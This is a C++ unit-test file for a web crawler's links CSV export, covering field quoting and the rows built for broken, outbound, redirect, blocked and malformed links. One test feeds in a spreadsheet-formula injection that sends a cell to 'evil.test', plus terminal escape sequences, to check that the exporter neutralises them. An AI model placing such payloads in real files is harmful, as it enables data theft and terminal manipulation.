// The links file: one CSV record per link and page it was found on.

#include "export/links_csv.h"

#include <gtest/gtest.h>

#include "crawl/crawl_all.h"
#include "crawl/go_to.h"
#include "engine/spider/web_spider.h"
#include "export/window_facts.h"
#include "settings/memory_settings_store.h"
#include "support/fake_crawl_facts.h"
#include "support/qt_printers.h"
#include "support/test_screen.h"
#include "testing/export/links_csv_lines.h"
#include "testsite/test_site.h"
#include "ui/main_screen.h"

namespace tarnwick {
namespace {

TEST(LinksCsv, AFieldIsQuotedOnlyWhenItHoldsACommaOrAQuote) {
    const std::pair<const char*, const char*> cases[] = {
        {"http://a.test/x", "http://a.test/x"},
        {"", ""},
        {"http://a.test/?a=1,2", "\"http://a.test/?a=1,2\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {" blanks stay ", " blanks stay "},
    };
    for (const auto& [text, field] : cases)
        EXPECT_EQ(CsvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
}

// Opened in a spreadsheet, no field is a formula; shown in a terminal, none drives it.
TEST(LinksCsv, AFieldIsNeutralText) {
    const std::pair<const char*, const char*> cases[] = {
        {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
         "\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Click\"\")\""},
        {"+1", "'+1"},
        {"-5% off", "'-5% off"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\r=1", " =1"},    // a line break is a blank, which no formula starts with
        {"\x1b=1", "'=1"},  // a dropped control hides none
        {"a=1", "a=1"},     // only the first character counts
        {"two\r\nlines", "two lines"},
        {"\x1b]0;owned\x07title\x1b[2J", "]0;ownedtitle[2J"},
        {"x\xc2\x9b\x7fy", "xy"},  // C1 and DEL
    };
    for (const auto& [text, field] : cases)
        EXPECT_EQ(CsvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
}

// Without the engine's facts, the engine's failed and outbound lists with the first page of each.
TEST(LinksCsv, FailedLinksThenOutboundLinksEachWithTheirPage) {
    testing::TestScreen t;
    t.spider.failed = {QStringLiteral("http://a.test/gone"), QStringLiteral("http://a.test/é,x")};
    t.spider.failedReferrers = {QStringLiteral("http://a.test/"), QString()};
    t.spider.outbound = {QStringLiteral("http://example.org/")};
    t.spider.outboundReferrers = {QStringLiteral("http://a.test/about")};
    EXPECT_EQ(LinksCsvLines(WindowFacts(t.screen)),
              (QStringList{
                  QStringLiteral("kind,url,status,found_on,text,target,reason"),
                  QStringLiteral("failed,http://a.test/gone,404,http://a.test/,,,"),
                  QStringLiteral("failed,\"http://a.test/é,x\",404,,,,"),
                  QStringLiteral("outbound,http://example.org/,,http://a.test/about,,,"),
              }));
}

TEST(LinksCsv, ResourcesThatNeedALookAreBrokenOrNotCheckedUnlessAllAreAskedFor) {
    testing::FakeCrawlFacts facts;
    const auto resource = [](const char* url, int32_t status, const char* reason, bool broken) {
        return LinkFacts{LinkKind::Resource,
                         QString::fromUtf8(url),
                         status,
                         QString::fromUtf8(reason),
                         {},
                         broken,
                         {}};
    };
    facts.links = {resource("http://a.test/gone.png", 404, "404 Not Found", true),
                   resource("http://a.test/ok.png", 200, "", false),
                   resource("http://a.test/late.png", -1, kNotChecked, false)};
    EXPECT_EQ(LinksCsvLines(facts).mid(1),
              (QStringList{QStringLiteral("resource,http://a.test/gone.png,404,,,,404 Not Found"),
                           QStringLiteral("resource,http://a.test/late.png,,,,,not checked")}));
    EXPECT_EQ(LinksCsvLines(facts, ResourceRows::All).size(), 4);
}

TEST(LinksCsv, NoLinksGiveTheHeaderAlone) {
    EXPECT_EQ(LinksCsvLines(testing::FakeCrawlFacts()),
              QStringList{QStringLiteral("kind,url,status,found_on,text,target,reason")});
}

// A small site with every kind of link a checker reports, and a partner host mapped to
// 127.0.0.1, crawled by the real engine with both checks.
class CheckedSite : public ::testing::Test {
protected:
    void SetUp() override {
        const std::string partner = "http://partner.test:" + std::to_string(partner_.port());
        site_.SetPage("/robots.txt", "User-agent: *\nDisallow: /private/\n");
        site_.SetPage("/",
                      "<html><head><title>Home</title><link rel=stylesheet href=style.css>"
                      "</head><body><a href=a.html>A page</a> <a href=shared.html>Shared</a>"
                      "<a href=old>Old  link</a><a href='" +
                          partner +
                          "/ok.html'>Partner ok</a>"
                          "<a href='" +
                          partner +
                          "/gone.html'>Partner gone</a>"
                          "<a href='htp://typo.example/'>Typo</a>"
                          "<a href='mailto:someone at example'>Mail</a>"
                          "<a href='mailto:ok@example.com'>Good mail</a><a href='tel:123'>Call</a>"
                          "<a href=private/x.html>Private</a><img src=logo.png alt=Logo>"
                          "<img src=missing.png alt='Missing image'><img src=nohead.png>"
                          "<script src=app.js></script></body></html>");
        site_.SetPage("/a.html",
                      "<html><body><a href=shared.html>Shared from A</a>"
                      "<img src=missing.png alt='Gone picture'></body></html>");
        site_.SetPage("/shared.html", "<html><body>Shared</body></html>");
        site_.SetRule("/old", testsite::ParseRuleWords("status=301 location=/c.html"));
        site_.SetPage("/c.html",
                      "<html><body><a href=shared.html>Shared from C</a>"
                      "<a href=missing-page.html>Broken</a></body></html>");
        for (const char* file : {"/style.css", "/logo.png", "/nohead.png"})
            site_.SetPage(file, "x");
        site_.SetRule("/nohead.png", testsite::ParseRuleWords("head=405"));
        partner_.SetPage("/ok.html", "<html><body>ok</body></html>");

        EngineSettings settings;
        settings.checkResources = true;
        settings.checkOutbound = true;
        settings.resolve = {"partner.test:" + std::to_string(partner_.port()) + ":127.0.0.1"};
        spider_ = std::make_unique<WebSpider>(settings);
        screen_ = std::make_unique<MainScreen>(*spider_, store_);
        screen_->txtStartUrl.setText(QString::fromStdString(site_.domain()));
        ASSERT_EQ(GoTo(*screen_), EngineOutcome::Done);
        ASSERT_EQ(CrawlAll(*screen_), EngineOutcome::Done);
    }

    // The lines with the two sites' origins written as {site} and {partner}.
    QStringList Lines(ResourceRows resources) {
        QStringList lines = LinksCsvLines(*spider_->Facts(), resources);
        for (QString& line : lines) {
            line.replace(QString::fromStdString(site_.origin()), QStringLiteral("{site}"));
            line.replace(QStringLiteral("http://partner.test:") + QString::number(partner_.port()),
                         QStringLiteral("{partner}"));
        }
        return lines;
    }

    testsite::TestSite site_{{}};
    testsite::TestSite partner_{{}};
    MemorySettingsStore store_;
    std::unique_ptr<WebSpider> spider_;
    std::unique_ptr<MainScreen> screen_;
};

TEST_F(CheckedSite, EveryLinkWithEveryPageThatLinksToIt) {
    EXPECT_EQ(Lines(ResourceRows::Broken),
              (QStringList{
                  QStringLiteral("kind,url,status,found_on,text,target,reason"),
                  QStringLiteral("failed,{site}/missing-page.html,404,{site}/c.html,Broken,,"
                                 "404 Not Found"),
                  QStringLiteral("outbound,{partner}/ok.html,200,{site}/,Partner ok,,"),
                  QStringLiteral("outbound,{partner}/gone.html,404,{site}/,Partner gone,,"
                                 "404 Not Found"),
                  QStringLiteral("resource,{site}/missing.png,404,{site}/,Missing image,,"
                                 "404 Not Found"),
                  QStringLiteral("resource,{site}/missing.png,404,{site}/a.html,Gone picture,,"
                                 "404 Not Found"),
                  QStringLiteral("resource,{site}/app.js,404,{site}/,,,404 Not Found"),
                  QStringLiteral("redirect,{site}/old,301,{site}/,Old link,{site}/c.html,"),
                  QStringLiteral("blocked,{site}/private/x.html,,{site}/,Private,,"
                                 "blocked by robots.txt"),
                  QStringLiteral("malformed,htp://typo.example/,,{site}/,Typo,,"
                                 "\"unknown scheme \"\"htp:\"\"\""),
                  QStringLiteral("malformed,mailto:someone at example,,{site}/,Mail,,"
                                 "mailto: with a bad address"),
              }));
    // The shared page, linked from three pages, is a page and no resource.
    const CrawlFacts& facts = *spider_->Facts();
    ASSERT_EQ(facts.PageFactCount(), 4);
    const PageFacts shared = facts.PageFactAt(2);
    EXPECT_EQ(shared.url, QString::fromStdString(site_.origin() + "/shared.html"));
    EXPECT_EQ(shared.linkedFrom, 3);
    EXPECT_EQ(shared.depth, 1);
    EXPECT_EQ(facts.PageFactAt(0).linksOut, 6);  // the web addresses among its ten links
    EXPECT_EQ(screen_->lstSpidered.count(), 4);
}

TEST_F(CheckedSite, AllLinksAddTheWorkingResourcesAskedByGetWhereHeadIsRefusedOrMissing) {
    const QStringList lines = Lines(ResourceRows::All);
    for (const char* working :
         {"resource,{site}/style.css,200,{site}/,,,", "resource,{site}/logo.png,200,{site}/,Logo,,",
          "resource,{site}/nohead.png,200,{site}/,,,"})
        EXPECT_TRUE(lines.contains(QString::fromUtf8(working))) << working;
    // A resource is never crawled as a page: HEAD, and GET once where HEAD fails; a style sheet
    // by the one GET that reads it.
    const auto methods = [this](const char* target) {
        QStringList asked;
        for (const auto& request : site_.Requests())
            if (request.target == target) asked.append(QString::fromStdString(request.method));
        return asked.join(u' ');
    };
    for (const auto& [resource, asked] : {std::pair{"/style.css", "GET"},
                                          {"/logo.png", "HEAD"},
                                          {"/nohead.png", "HEAD GET"},
                                          {"/missing.png", "HEAD GET"},
                                          {"/app.js", "HEAD GET"}})
        EXPECT_EQ(methods(resource), QString::fromUtf8(asked)) << resource;
}

}  // namespace
}  // namespace tarnwick
